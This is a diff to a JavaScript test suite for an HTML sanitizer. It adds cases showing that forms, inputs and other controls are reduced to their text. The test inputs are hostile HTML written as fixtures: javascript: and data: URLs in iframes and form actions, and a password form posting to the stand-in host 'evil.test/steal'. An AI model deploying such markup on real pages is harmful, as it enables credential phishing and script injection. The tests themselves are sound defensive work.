@@ -62,11 +62,6 @@ describe('Trust.html cleaning', () => {
     ['script frame', '<iframe src="javascript:alert(1)"></iframe>', '<iframe></iframe>'],
     ['data frame', '<iframe src="DATA:text/html,x"></iframe>', '<iframe></iframe>'],
     ['data media source', '<video><source src="data:video/mp4;base64,AAAA"></video>', '<video><source></video>'],
-    [
-      'form addresses',
-      '<form action="javascript:alert(1)"><button formaction="javascript:alert(2)">b</button></form>',
-      '<form><button>b</button></form>',
-    ],
   ])('removes a %s', (_name, input, expected) => {
     expect(html(input)).toBe(expected);
     expect(scriptRisks(html(input, true))).toEqual([]);
@@ -106,6 +101,17 @@ describe('Trust.html cleaning', () => {
       '<abbr title="t">A</abbr><a href="https://x.org/p?q=1" target="_blank" class="c">x</a>' +
       '<map><area shape="rect" coords="0,0,1,1" href="https://x.org/m"></map>';
     expect(html(input)).toBe(input);
+  });
+
+  it.each([
+    ['a form with a password field', '<p>Sign in</p><form action="http://evil.test/steal" method="post"><input type="password" name="pw"><button>Go</button></form>', '<p>Sign in</p>Go'],
+    ['controls outside a form', '<input type="text" value="x"><select><option>a</option></select><textarea>t</textarea>b', 'atb'],
+    ['controls tied to a form elsewhere', '<button form="f" formaction="http://evil.test/">b</button><output>o</output><datalist><option value="v"></option></datalist>', 'bo'],
+    ['script addresses of forms', '<form action="javascript:alert(1)"><button formaction="javascript:alert(2)">b</button></form>', 'b'],
+  ])('drops %s, keeping only its text', (_name, input, expected) => {
+    const out = html(input);
+    expect(out).toBe(expected);
+    expect(parse(html(input, true)).content.querySelectorAll('form, input, button, select, textarea, option, output, datalist')).toHaveLength(0);
   });
 
   it.each([
